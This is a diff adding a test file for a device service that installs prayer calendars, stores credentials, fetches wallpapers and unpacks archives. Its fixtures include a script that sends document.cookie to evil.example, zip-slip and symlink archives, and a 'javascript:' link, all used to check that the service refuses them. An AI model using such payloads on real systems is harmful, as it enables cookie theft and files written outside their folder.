@@ -1,0 +1,248 @@
+// What the box keeps: calendar installs (atomic, bad downloads keep the old
+// file), computed calendars, credentials, wallpapers, downloaded files,
+// health reports, diagnostics and the factory reset.
+import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import { existsSync, readdirSync, readFileSync, statSync } from 'node:fs';
+import { join } from 'node:path';
+import { freePort, tempDir, ROOT } from '../../testing/harness.ts';
+import { startDeviceService, type DeviceService } from '../../testing/device-service.ts';
+import { fakeDist, fixtureServer, makeZip, type FixtureServer } from './test-fixtures.ts';
+
+const BLANK = readFileSync(join(ROOT, 'assets', 'calendars', 'blank'), 'utf8');
+/** A full 2020 calendar with real-looking times, and a second one that differs. */
+const CAL_A = BLANK.replace(/"Fajr": "00:00"/g, '"Fajr": "05:10"').replace(/"Asr": "00:00"/g, '"Asr": "15:20"').replace(/"Maghrib": "00:00"/g, '"Maghrib": "18:01"');
+const CAL_B = CAL_A.replace(/05:10/g, '05:11');
+const JPEG = Buffer.from([0xff, 0xd8, 0xff, 0xe0, 1, 2, 3, 4]);
+const CREDS = '1a2b3c:::::4d5e6f';
+
+let main: DeviceService;
+let recovery: DeviceService;
+let files: FixtureServer;
+const data = tempDir('velmora-data-');
+const dist = fakeDist('shipped');
+
+const calendarNow = async () => (await fetch(`${main.url}/calendar`)).text();
+const diag = async (svc = main) => JSON.parse((await svc.call('/diagnostics')).text);
+const strayTemps = () => readdirSync(data.path).filter((n) => n.includes('.tmp-'));
+
+beforeAll(async () => {
+  files = await fixtureServer({
+    '/cal-a': CAL_A,
+    '/cal-b': CAL_B,
+    '/html': '<html><body>Service unavailable</body></html>',
+    '/script': 'var Korvel = [ ]; fetch("http://evil.example/" + document.cookie)',
+    '/headers-only': 'var Korvel = [{"Date":"January 2020","Day":"","Fajr":""}]',
+    '/cut': CAL_A.slice(0, 5000),
+    '/creds': CREDS,
+    '/not-creds': '<html>login page</html>',
+    '/pic.jpeg': JPEG,
+    '/page.html': '<html>not a picture</html>',
+    '/sound.mp3': 'ID3-sound',
+    '/pack.zip': makeZip({ 'a.txt': 'A', 'sub/b.txt': 'B' }),
+    '/slip.zip': makeZip({ 'ok.txt': 'fine', '../../escaped.txt': 'bad' }),
+    '/abs.zip': makeZip({ '/tmp/velmora-abs-escape.txt': 'bad' }),
+    '/link.zip': makeZip({ 'innocent': { link: '../../config.json' } }),
+  });
+  const [mp, rp] = [await freePort(), await freePort()];
+  [main, recovery] = await Promise.all([
+    startDeviceService({ role: 'main', port: mp, peerPort: rp, dataDir: data.path, dist: dist.path }),
+    startDeviceService({ role: 'recovery', port: rp, peerPort: mp, dataDir: data.path, dist: dist.path }),
+  ]);
+});
+
+afterAll(async () => {
+  await Promise.all([main?.stop(), recovery?.stop()]);
+  await files?.close();
+  data.remove();
+  dist.remove();
+});
+
+describe('calendar install', () => {
+  it('serves the shipped blank calendar until one is installed, then the installed one', async () => {
+    expect(await calendarNow()).toBe(BLANK);
+    expect((await diag()).calendarInstalled).toBe('placeholder');
+    expect(await main.call('/downloadCalendar', { calendarURL: `${files.url}/cal-a` })).toEqual({ status: 200, text: 'true' });
+    expect(await calendarNow()).toBe(CAL_A);
+    expect(await (await fetch(`${main.url}/board/calendar`)).text()).toBe(CAL_A);
+    expect(await (await fetch(`${recovery.url}/calendar`)).text()).toBe(CAL_A);
+    expect((await diag(recovery)).calendarInstalled).toBe('installed');
+  });
+
+  it.each([
+    ['an HTTP error', '/missing', 502],
+    ['an HTML page', '/html', 422],
+    ['a script with no rows', '/script', 422],
+    ['month headers only', '/headers-only', 422],
+    ['a cut-off file', '/cut', 422],
+  ])('keeps the installed calendar when the download is %s', async (_what, path, status) => {
+    await main.call('/downloadCalendar', { calendarURL: `${files.url}/cal-a` });
+    const r = await main.call('/downloadCalendar', { calendarURL: `${files.url}${path}` });
+    expect(r.status).toBe(status);
+    expect(r.text).toMatch(/^error: /);
+    expect(await calendarNow()).toBe(CAL_A);
+    expect(strayTemps()).toEqual([]);
+  });
+
+  it('replaces the file whole: a reader sees the old or the new calendar, never a mix', async () => {
+    let reading = true;
+    const seen = new Set<string>();
+    const reader = (async () => {
+      while (reading) {
+        const t = await calendarNow();
+        seen.add(t === CAL_A ? 'A' : t === CAL_B ? 'B' : `other(${t.length})`);
+      }
+    })();
+    for (let i = 0; i < 12; i++) {
+      expect((await main.call('/downloadCalendar', { calendarURL: `${files.url}/${i % 2 ? 'cal-a' : 'cal-b'}` })).text).toBe('true');
+    }
+    reading = false;
+    await reader;
+    expect([...seen].filter((s) => s !== 'A' && s !== 'B')).toEqual([]);
+    expect(strayTemps()).toEqual([]);
+  });
+
+  it('installs the blank calendar from the recovery service', async () => {
+    await main.call('/downloadCalendar', { calendarURL: `${files.url}/cal-a` });
+    expect(await recovery.call('/blankCalendar')).toEqual({ status: 200, text: 'true' });
+    expect(await calendarNow()).toBe(BLANK);
+    expect((await diag()).calendarInstalled).toBe('placeholder');
+  });
+});
+
+describe('computed calendar', () => {
+  const ask = (operation: string, over: Record<string, string | string[]> = {}) =>
+    main.call('/downloadApiCalendar', { city: 'Sfax', country: 'Tunisia', calculation: '18', operation, tunes: ['0', '0', '0', '0', '0'], ...over });
+
+  it('previews the current year for the place, in its time zone, with the corrections applied', async () => {
+    const before = await calendarNow();
+    const r = await ask('preview');
+    expect(r.status, r.text).toBe(200);
+    const rows = JSON.parse(r.text) as Record<string, string>[];
+    const year = Number(new Intl.DateTimeFormat('en-GB', { timeZone: 'Africa/Tunis', year: 'numeric' }).format(new Date()));
+    expect(rows[0].Date).toBe(`01/01/${year}`);
+    expect(rows.length).toBe(year % 4 === 0 ? 366 : 365);
+    expect(rows[0].Fajr).toMatch(/^0[5-6]:\d\d$/); // Sfax in January
+    const shifted = JSON.parse((await ask('preview', { tunes: ['2', '0', '0', '0', '-1'] })).text) as Record<string, string>[];
+    const min = (t: string) => Number(t.slice(0, 2)) * 60 + Number(t.slice(3));
+    expect(min(shifted[40].Fajr) - min(rows[40].Fajr)).toBe(2);
+    expect(min(shifted[40].Isha) - min(rows[40].Isha)).toBe(-1);
+    expect(shifted[40].Dhuhr).toBe(rows[40].Dhuhr);
+    expect(await calendarNow()).toBe(before);
+  });
+
+  it('installs a download and answers the file text', async () => {
+    const r = await ask('download', { country: 'tn' });
+    expect(r.status).toBe(200);
+    expect(r.text.startsWith('var Korvel = ')).toBe(true);
+    expect(await calendarNow()).toBe(r.text);
+    expect((await diag()).calendarInstalled).toBe('installed');
+  });
+
+  it.each([
+    [{ city: 'Atlantis' }, /^error: no city named "Atlantis" in TN$/],
+    [{ country: 'Narnia' }, /^error: unknown country "Narnia"$/],
+  ])('names why an address cannot be resolved: %j', async (over, why) => {
+    const before = await calendarNow();
+    const r = await ask('download', over);
+    expect(r.status).toBe(422);
+    expect(r.text).toMatch(why);
+    expect(await calendarNow()).toBe(before);
+  });
+});
+
+describe('credentials', () => {
+  it('keeps the file private and answers it unchanged, never logging it', async () => {
+    expect((await main.call('/readLoginData')).status).toBe(404);
+    expect((await diag()).loggedIn).toBe(false);
+    expect((await main.call('/downloadLoginData', { loginURL: `${files.url}/creds` })).text).toBe('true');
+    expect(statSync(join(data.path, 'credentials.txt')).mode & 0o777).toBe(0o600);
+    expect(await recovery.call('/readLoginData')).toEqual({ status: 200, text: CREDS });
+    expect((await diag()).loggedIn).toBe(true);
+    const bad = await main.call('/downloadLoginData', { loginURL: `${files.url}/not-creds` });
+    expect(bad.status).toBe(422);
+    expect((await main.call('/readLoginData')).text).toBe(CREDS);
+    expect(readFileSync(join(data.path, 'events.jsonl'), 'utf8')).not.toContain(CREDS);
+    expect(JSON.stringify(await diag())).not.toContain(CREDS);
+  });
+});
+
+describe('custom wallpapers', () => {
+  it('fetches each link into its slot, keeping "X" and failed slots and naming the failures', async () => {
+    const links = Array(16).fill('X');
+    links[2] = `${files.url}/pic.jpeg`;
+    links[5] = `${files.url}/missing.jpeg`;
+    links[7] = `${files.url}/page.html`;
+    links[9] = 'javascript:alert(1)';
+    const r = await main.call('/downloadCustomWallpapers', { wallpapersLinks: JSON.stringify(links) });
+    expect(r.text).toBe('true: saved 2; failed 5 (HTTP 404), 7 (not a picture), 9 (not an address)');
+    expect(Buffer.from(await (await fetch(`${main.url}/wallpapers/masjid-2.jpeg`)).arrayBuffer())).toEqual(JPEG);
+    expect(await (await fetch(`${main.url}/wallpapers/masjid-3.jpeg`)).text()).toBe('shipped-3');
+    expect(existsSync(join(data.path, 'wallpapers', 'masjid-5.jpeg'))).toBe(false);
+  });
+});
+
+describe('file downloads', () => {
+  it('saves a file under the download folder', async () => {
+    expect((await recovery.call('/downloadThis', { url: `${files.url}/sound.mp3`, location: 'sounds/custom.mp3' })).text).toBe('true');
+    expect(readFileSync(join(data.path, 'downloads', 'sounds', 'custom.mp3'), 'utf8')).toBe('ID3-sound');
+    expect((await main.call('/downloadThis', { url: `${files.url}/sound.mp3`, location: 'sounds/' })).text).toBe('true');
+    expect(existsSync(join(data.path, 'downloads', 'sounds', 'sound.mp3'))).toBe(true);
+  });
+
+  it('unpacks an archive, refusing entries that would leave the folder and links', async () => {
+    expect((await main.call('/downloadZip', { url: `${files.url}/pack.zip`, extLocation: 'extra' })).text).toBe('true');
+    expect(readFileSync(join(data.path, 'downloads', 'extra', 'sub', 'b.txt'), 'utf8')).toBe('B');
+    for (const [zip, why] of [['slip.zip', /leaves the folder|invalid relative path/], ['abs.zip', /absolute path/], ['link.zip', /link/]] as const) {
+      const r = await main.call('/downloadZip', { url: `${files.url}/${zip}`, extLocation: `bad-${zip}` });
+      expect(r.status, zip).toBe(422);
+      expect(r.text).toMatch(why);
+      expect(existsSync(join(data.path, 'downloads', `bad-${zip}`)), zip).toBe(false);
+    }
+    expect(existsSync(join(data.path, 'escaped.txt'))).toBe(false);
+    expect(existsSync('/tmp/velmora-abs-escape.txt')).toBe(false);
+  });
+});
+
+describe('health reports and diagnostics', () => {
+  it('reports the board’s self-test, errors folded with a count, and how long its clock stood still', async () => {
+    const selfTest = JSON.stringify({ soundAllowed: false, audioDetail: 'NotAllowedError', layoutWidth: 1920, calendarRows: 366, localStore: true });
+    expect((await main.call('/reportHealth', { page: 'board', clock: '10:00:00', selfTest, errors: ['TypeError: x is undefined', 'TypeError: x is undefined'] })).text).toBe('true');
+    await new Promise((r) => setTimeout(r, 1100));
+    await main.call('/reportHealth', { page: 'board', clock: '10:00:00' });
+    const d = await diag(recovery);
+    expect(d.runtime.selfTest).toEqual({ audio: false, audioDetail: 'NotAllowedError', layoutWidth: 1920, calendarRows: 366, localStore: true });
+    expect(d.runtime.lastPageError).toBe('TypeError: x is undefined');
+    expect(d.runtime.pageStaleSeconds).toBeGreaterThanOrEqual(1);
+    const errs = d.events.filter((e: { tag: string }) => e.tag === 'board');
+    expect(errs).toEqual([expect.objectContaining({ level: 'E', message: 'TypeError: x is undefined', repeats: 1 })]);
+    await main.call('/reportHealth', { page: 'board', clock: '10:00:05' });
+    expect((await diag()).runtime.pageStaleSeconds).toBeLessThan(1);
+  });
+
+  it('answers the whole record on both services', async () => {
+    for (const svc of [main, recovery]) {
+      const d = await diag(svc);
+      expect(d).toMatchObject({ platform: 'linux', tier: 'simulated', wrongClock: false, clientVersion: '5.1', ip: expect.stringMatching(/^\d+\.\d+\.\d+\.\d+$/) });
+      expect(typeof d.temperature).toBe('number');
+      expect(d.runtime).toMatchObject({ uptimeSeconds: expect.any(Number), pageStaleSeconds: expect.any(Number) });
+      expect(d.device).toMatchObject({ freeDataMB: expect.any(Number), totalDataMB: expect.any(Number) });
+      const ats = d.events.map((e: { at: string }) => e.at);
+      expect([...ats].sort()).toEqual(ats);
+    }
+  });
+});
+
+describe('factory reset', () => {
+  it('wipes the credentials and the calendar, back to blank, and refuses any other word', async () => {
+    await main.call('/downloadLoginData', { loginURL: `${files.url}/creds` });
+    await main.call('/downloadCalendar', { calendarURL: `${files.url}/cal-a` });
+    expect((await recovery.call('/factoryReset', { confirm: 'Factory-Reset' })).status).toBe(403);
+    expect((await main.call('/readLoginData')).status).toBe(200);
+    expect(await recovery.call('/factoryReset', { confirm: 'factory-reset' })).toEqual({ status: 200, text: 'true' });
+    expect((await main.call('/readLoginData')).status).toBe(404);
+    expect(await calendarNow()).toBe(BLANK);
+    const d = await diag();
+    expect(d).toMatchObject({ loggedIn: false, calendarInstalled: 'placeholder' });
+    expect(d.runtime.pageStaleSeconds).toBe(-1);
+  });
+});
